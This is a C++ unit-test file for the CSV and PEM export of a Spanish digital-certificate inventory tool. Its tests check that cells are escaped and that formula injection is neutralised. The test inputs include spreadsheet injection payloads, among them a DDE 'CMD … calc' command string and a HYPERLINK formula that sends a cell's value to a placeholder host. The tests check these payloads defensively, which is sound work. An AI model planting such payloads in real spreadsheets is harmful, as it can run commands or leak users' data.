// The CSV listing and the PEM text, byte for byte.
#include <gtest/gtest.h>

#include "commands/args.hpp"
#include "commands/certificates.hpp"
#include "commands/csv.hpp"

namespace vq::commands {
namespace {

// A cell is quoted only if it holds a semicolon, a quote, a line feed or a carriage return; commas
// and outer spaces stay as they are. Quotes inside are doubled, so a text of two quotes becomes
// six: four inside and one at each end.
TEST(CsvEscape, QuotesOnlyLineBreaksQuotesAndSemicolons) {
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"", ""},
      {"Gestoría López, S.L., Madrid", "Gestoría López, S.L., Madrid"},
      {"  con espacios  ", "  con espacios  "},
      {"a\"b", "\"a\"\"b\""},
      {"uno;dos", "\"uno;dos\""},
      {"línea 1\nlínea 2", "\"línea 1\nlínea 2\""},
      {"fin\r", "\"fin\r\""},
      {"\"\"", "\"\"\"\"\"\""},
  };
  for (const auto& [in, want] : cases) EXPECT_EQ(csv_escape(in), want) << in;
}

// Three steps whose order matters: control characters are dropped, an apostrophe goes before a
// risky start, and the result is quoted if needed. With "\x1B=1" the escape goes first and the
// equals sign is then seen, giving "'=1". Tab, line feed and carriage return are kept, so "\r=1"
// gets its apostrophe and then quotes. A minus before digits alone stays a number, but a lone "-"
// does not.
TEST(CsvCell, NoFormulaAndNoControlCharactersReachASpreadsheet) {
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"=1+1", "'=1+1"},
      {"+34 600 000 000", "'+34 600 000 000"},
      {"-2+3", "'-2+3"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"\tcon tabulador", "'\tcon tabulador"},
      {"\r=1", "\"'\r=1\""},
      {"=HYPERLINK(\"http://x\"&A2;\"Ver\")", "\"'=HYPERLINK(\"\"http://x\"\"&A2;\"\"Ver\"\")\""},
      {"\x1B=1", "'=1"},               // the escape left out, then the sign at the start
      {"AC\x07 FNMT\x1B", "AC FNMT"},  // BEL and ESC
      {"a\x7F\xC2\x85\xC2\x9F"
       "b",
       "ab"},          // DEL, C1 controls
      {"-15", "-15"},  // a whole number is no formula
      {"7", "7"},
      {"-", "'-"},
      {"Gestoría López; 3=3", "\"Gestoría López; 3=3\""},
      {"línea 1\nlínea 2", "\"línea 1\nlínea 2\""},
      {"ñ\xC2\xA0á", "ñ\xC2\xA0á"},  // U+00A0 is no control character
      {"", ""},
  };
  for (const auto& [in, want] : cases) EXPECT_EQ(csv_cell(in), want) << in;
}

// The first ten bytes are split at the hyphens and must give exactly three pieces, which are
// written in reverse with slashes. Nothing checks that they are numbers, hence "14Z/3/2027". A
// text that does not fit gives an empty cell, and so does a cut in the middle of a character.
TEST(CsvExpiryDate, DayMonthYearFromTheFirstTenBytes) {
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"2027-03-14T10:00:00Z", "14/03/2027"},
      {"2027-03-14", "14/03/2027"},
      {"2027-03-1", ""},                     // shorter than ten bytes
      {"2027/03/14T00:00:00Z", ""},          // one piece
      {"2027-03-14-T", "14/03/2027"},        // the eleventh byte is not looked at
      {"27-3-14-01Z", ""},                   // four pieces in the ten bytes
      {"2027-3-14Z", "14Z/3/2027"},          // pieces copied as they are
      {"2027-03-1\xC3\xA9", ""},             // the tenth byte ends no character
      {"2027-03-14\xC3\xA9", "14/03/2027"},  // a character begins after it
  };
  for (const auto& [in, want] : cases) EXPECT_EQ(csv_expiry_date(in), want) << in;
}

// A row with every column filled. Holder, alias and notes hold a semicolon, quotes and a line
// break on purpose, so the expected text depends on the quoting. It is returned by value, so tests
// can change their copy freely.
inventory::CertRow row_with_info() {
  inventory::CertRow r;
  r.fingerprint = std::string(64, 'A');
  r.display_name = "PEREZ GOMEZ LUIS - 12345678Z";
  r.on_this_machine = true;
  r.active = true;
  x509::CertInfo info;
  info.fingerprint = r.fingerprint;
  info.holder = "PEREZ; \"EL GRANDE\"";
  info.nif = "12345678Z";
  info.kind = x509::CertKind::PersonaFisica;
  info.provider = x509::CertProvider::Fnmt;
  info.not_after = "2027-03-14T10:00:00Z";
  r.info = info;
  r.days_left = 42;
  db::CertMeta meta;
  meta.fingerprint = r.fingerprint;
  meta.client = "Gestoría López, S.L.";
  meta.alias = "a\"b";
  meta.issued_by = "FNMT";
  meta.owner = "Ana";
  meta.tags = {"renta", "iva"};
  meta.notes = "línea 1\nlínea 2";
  r.meta = meta;
  return r;
}

// Three kinds of row: one with certificate data and metadata, one whose certificate could not be
// read, and one that is only in the vault.
TEST(CsvText, HeaderAndRowsByteForByte) {
  const inventory::CertRow full = row_with_info();

  // Without certificate data the display name stands in the holder's column and the other
  // certificate columns stay empty. The parse error is not written to the file.
  inventory::CertRow unreadable;
  unreadable.fingerprint = std::string(64, 'B');
  unreadable.display_name = "Certificado raro";
  unreadable.parse_error = "no se ha podido leer el certificado: Parsing requires more data";
  unreadable.on_this_machine = true;
  unreadable.active = false;

  // Being in the vault does not count as installed, so the state reads "No instalado aquí". Three
  // days past the expiry are written as -3, and without metadata its columns are empty.
  inventory::CertRow vault_only;
  vault_only.fingerprint = std::string(64, 'C');
  vault_only.source = store::CertSource::Vault;
  vault_only.in_vault = true;
  x509::CertInfo info;
  info.holder = "EMPRESA EJEMPLO SL";
  info.organization = "EMPRESA EJEMPLO SL";
  info.organization_id = "B12345678";
  info.kind = x509::CertKind::Representante;
  info.provider = x509::CertProvider::Camerfirma;
  info.not_after = "2025-12-31T23:59:59Z";
  vault_only.info = info;
  vault_only.days_left = -3;

  const std::string text = csv_text({&full, &unreadable, &vault_only});
  // The text opens with the UTF-8 byte order mark, by which spreadsheets recognise the encoding.
  // Rows end in CR LF, while the line break inside the notes stays a bare LF within its quotes.
  const std::string want =
      "\xEF\xBB\xBF"
      "Cliente;Titular;NIF;Empresa;CIF;Tipo;Fabricante;Caduca;Días restantes;Estado;Alias;Expedido por;Responsable;"
      "Etiquetas;Notas;Huella SHA-256\r\n"
      "Gestoría López, S.L.;\"PEREZ; \"\"EL GRANDE\"\"\";12345678Z;;;Persona física;FNMT;14/03/2027;42;Activo;"
      "\"a\"\"b\";FNMT;Ana;renta, iva;\"línea 1\nlínea 2\";" +
      std::string(64, 'A') +
      "\r\n"
      ";Certificado raro;;;;;;;;Inactivo;;;;;;" +
      std::string(64, 'B') +
      "\r\n"
      ";EMPRESA EJEMPLO SL;;EMPRESA EJEMPLO SL;B12345678;Representante;Camerfirma;31/12/2025;-3;No instalado "
      "aquí;;;;;;" +
      std::string(64, 'C') + "\r\n";
  EXPECT_EQ(text, want);
  EXPECT_EQ(csv_text({}),
            "\xEF\xBB\xBF"
            "Cliente;Titular;NIF;Empresa;CIF;Tipo;Fabricante;Caduca;Días restantes;Estado;Alias;Expedido por;"
            "Responsable;Etiquetas;Notas;Huella SHA-256\r\n");
}

// Every text a user or a certificate gives reaches the file as a cell that
// no spreadsheet runs; the one without a certificate shows its display name.
TEST(CsvText, NoCellOfTheFileRunsAFormula) {
  inventory::CertRow r = row_with_info();
  r.info->holder = "=CMD|' /C calc'!A0";
  r.info->nif = "+12345678Z";
  r.info->organization = "-2+3";
  r.info->organization_id = "@SUM(A1)";
  r.meta->client = "=HYPERLINK(\"http://x\")";
  r.meta->alias = "+alias";
  r.meta->issued_by = "-FNMT";
  r.meta->owner = "@Ana";
  // Tags are joined before the cell is checked, so one apostrophe at the front covers the whole
  // cell: "'=1+1, iva".
  r.meta->tags = {"=1+1", "iva"};
  r.meta->notes = "\t=2";
  inventory::CertRow unreadable;
  unreadable.fingerprint = std::string(64, 'B');
  unreadable.display_name = "=1+1";
  const std::string text = csv_text({&r, &unreadable});
  // Leaves out the byte order mark and the header by starting after the first CR LF; the two is
  // the length of that line end.
  const std::string rows = text.substr(text.find("\r\n") + 2);
  EXPECT_EQ(rows,
            "\"'=HYPERLINK(\"\"http://x\"\")\";'=CMD|' /C calc'!A0;'+12345678Z;'-2+3;'@SUM(A1);Persona física;FNMT;"
            "14/03/2027;42;Activo;'+alias;'-FNMT;'@Ana;'=1+1, iva;'\t=2;" +
                std::string(64, 'A') + "\r\n;'=1+1;;;;;;;;No instalado aquí;;;;;;" + std::string(64, 'B') + "\r\n");
}

// The remaining kinds and providers; the others already appear in the rows compared byte for byte
// above.
TEST(CsvText, EveryKindAndProviderHasItsText) {
  EXPECT_EQ(csv_kind_text(x509::CertKind::SelloEmpresa), "Sello de empresa");
  EXPECT_EQ(csv_kind_text(x509::CertKind::DnieAutenticacion), "DNIe (autenticación)");
  EXPECT_EQ(csv_kind_text(x509::CertKind::DnieFirma), "DNIe (firma)");
  EXPECT_EQ(csv_kind_text(x509::CertKind::Ca), "Autoridad de certificación");
  EXPECT_EQ(csv_kind_text(x509::CertKind::Otro), "Otro");
  EXPECT_EQ(csv_provider_text(x509::CertProvider::Dnie), "DNIe");
  EXPECT_EQ(csv_provider_text(x509::CertProvider::Accv), "ACCV");
  EXPECT_EQ(csv_provider_text(x509::CertProvider::Izenpe), "Izenpe");
  EXPECT_EQ(csv_provider_text(x509::CertProvider::Otro), "Otro");
}

// The fingerprints asked for set the order and the number of results: "nada" matches no row and is
// skipped, while the repeated one gives its row twice. The results point into the rows passed in,
// so that vector must outlive them and stay unchanged.
TEST(CsvRowsChoose, InTheOrderGivenIgnoringCaseRepeatsKept) {
  inventory::CertRow a = row_with_info();
  inventory::CertRow a_machine = a;  // the same certificate in the second store
  a_machine.source = store::CertSource::WindowsMachine;
  inventory::CertRow b;
  b.fingerprint = "0F" + std::string(62, 'E');
  const std::vector<inventory::CertRow> rows = {a, a_machine, b};
  const auto chosen = csv_rows_choose(rows, {"0f" + std::string(62, 'e'), "nada", std::string(64, 'a'), b.fingerprint});
  ASSERT_EQ(chosen.size(), 3u);
  EXPECT_EQ(chosen[0], &rows[2]);
  EXPECT_EQ(chosen[1], &rows[0]);  // the first row of that fingerprint
  EXPECT_EQ(chosen[2], &rows[2]);
}

// 1000 characters make 15 lines of 64 and a last one of 40, since 15 × 64 = 960. With 128 the text
// ends exactly at a full line, where an empty third line could slip in before the footer.
TEST(CertPem, LinesOf64AndNoEmptyLine) {
  const std::string b64_1000(1000, 'Q');
  const std::string pem = cert_pem_text(b64_1000);
  std::string want = "-----BEGIN CERTIFICATE-----\n";
  for (int i = 0; i < 15; ++i) want += std::string(64, 'Q') + "\n";
  want += std::string(40, 'Q') + "\n-----END CERTIFICATE-----\n";
  EXPECT_EQ(pem, want);
  EXPECT_EQ(cert_pem_text(std::string(128, 'x')), "-----BEGIN CERTIFICATE-----\n" + std::string(64, 'x') + "\n" +
                                                      std::string(64, 'x') + "\n-----END CERTIFICATE-----\n");
}

// An array is matched to the keys by position and must have as many elements as there are keys. An
// object passes through as it is, even with "a" missing, so absent fields are left for later code
// to notice.
TEST(RecordFromArray, TheFieldsInOrderOrTheLengthError) {
  constexpr std::array<std::string_view, 2> keys{"a", "b"};
  EXPECT_EQ(record_from_array(json::Json::array({1, "x"}), keys, "Pair").value(), (json::Json{{"a", 1}, {"b", "x"}}));
  EXPECT_EQ(record_from_array(json::Json{{"b", 2}}, keys, "Pair").value(), (json::Json{{"b", 2}}));
  EXPECT_EQ(record_from_array(json::Json::array({1}), keys, "Pair").error().display(),
            "invalid length 1, expected struct Pair with 2 elements");
}

}  // namespace
}  // namespace vq::commands
